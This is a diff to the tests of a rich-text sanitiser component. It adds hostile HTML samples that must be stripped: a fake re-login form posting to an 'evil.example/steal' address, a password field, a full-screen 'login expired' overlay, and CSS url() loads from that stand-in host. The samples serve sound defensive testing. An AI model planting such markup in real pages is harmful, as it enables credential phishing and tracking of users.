@@ -42,6 +42,17 @@ const THREATS: [string, string, RegExp][] = [
   ['a style sheet inside svg', '<svg><style>body { display: none }</style></svg>', /<style|display/],
   ['an object', '<object data="https://evil.example/x.swf"></object>', /object|evil/],
   ['a form that posts elsewhere', '<form action="https://evil.example/"><button formaction="javascript:steal()">提交</button></form>', /formaction|javascript:|steal/],
+  ['a form that sends what was typed', '<form action="https://evil.example/steal" method="post"><p>请重新登录</p></form>', /<form|evil/],
+  ['a password field', '<input type="password" name="pwd" placeholder="登录密码">', /<input|pwd/],
+  ['a button', '<button type="submit">确定</button>', /<button|submit/],
+  ['a choice list', '<select name="bank"><option>工商银行</option></select>', /<select|<option|bank/],
+  ['a text area', '<textarea name="memo">备注</textarea>', /<textarea|memo/],
+  ['an embed', '<embed src="https://evil.example/x.swf">', /embed|evil/],
+  ['a full-screen layer over the app', '<div style="position:fixed;top:0;left:0;z-index:99999;inset:0">登录已失效</div>', /position|fixed|z-index|inset|top:/],
+  ['a style that moves text out of its place', '<p style="margin-top:-500px;transform:translateY(-90px)">好</p>', /margin|transform/],
+  ['a background picture from elsewhere', '<p style="color:red;background:url(https://evil.example/t.gif)">好</p>', /background|url\(|evil/],
+  ['a kept property whose value loads a picture', '<p style="width:url(https://evil.example/t.gif)">好</p>', /url\(|evil/],
+  ['a server class', '<p class="van-overlay fixed-full">好</p>', /overlay|fixed-full/],
 ]
 
 describe('RichText', () => {
@@ -49,6 +60,15 @@ describe('RichText', () => {
     const wrapper = await render({ html: `<p>新鲜大米</p>${threat}` })
     expect(wrapper.html()).not.toMatch(trace)
     expect(wrapper.text()).toContain('新鲜大米')
+  })
+
+  it('keeps the layout-neutral styles of a document and its pictures', async () => {
+    const wrapper = await render({
+      html: '<h2 style="text-align:center;color:#d52533;font-size:18px;font-weight:bold;position:absolute">标题</h2><p style="max-width:300px;height:20px">正文</p><img src="/public/a.jpg" style="width:100%">',
+    })
+    expect(wrapper.find('h2').attributes('style')).toBe('text-align:center;color:#d52533;font-size:18px;font-weight:bold')
+    expect(wrapper.find('p').attributes('style')).toBe('max-width:300px;height:20px')
+    expect(wrapper.find('img').attributes('style')).toBe('width:100%')
   })
 
   it('strips scripts, handlers, frames, styles and javascript: links, keeping pictures and text', async () => {
@@ -64,7 +84,7 @@ describe('RichText', () => {
     const wrapper = await render({ html: HOSTILE, host: 'http://api.example', fullWidthImages: true })
     const images = wrapper.findAll('img')
     expect(images.map((img) => img.attributes('src'))).toEqual(['http://api.example/public/upload/a.jpg', 'https://cdn.example/b.png'])
-    expect(images[0]?.attributes('style')).toBe('border:0;width:100%;height:auto')
+    expect(images[0]?.attributes('style')).toBe('width:100%;height:auto')
     expect(wrapper.emitted('rendered')?.at(-1)).toEqual([['http://api.example/public/upload/a.jpg', 'https://cdn.example/b.png']])
   })
 
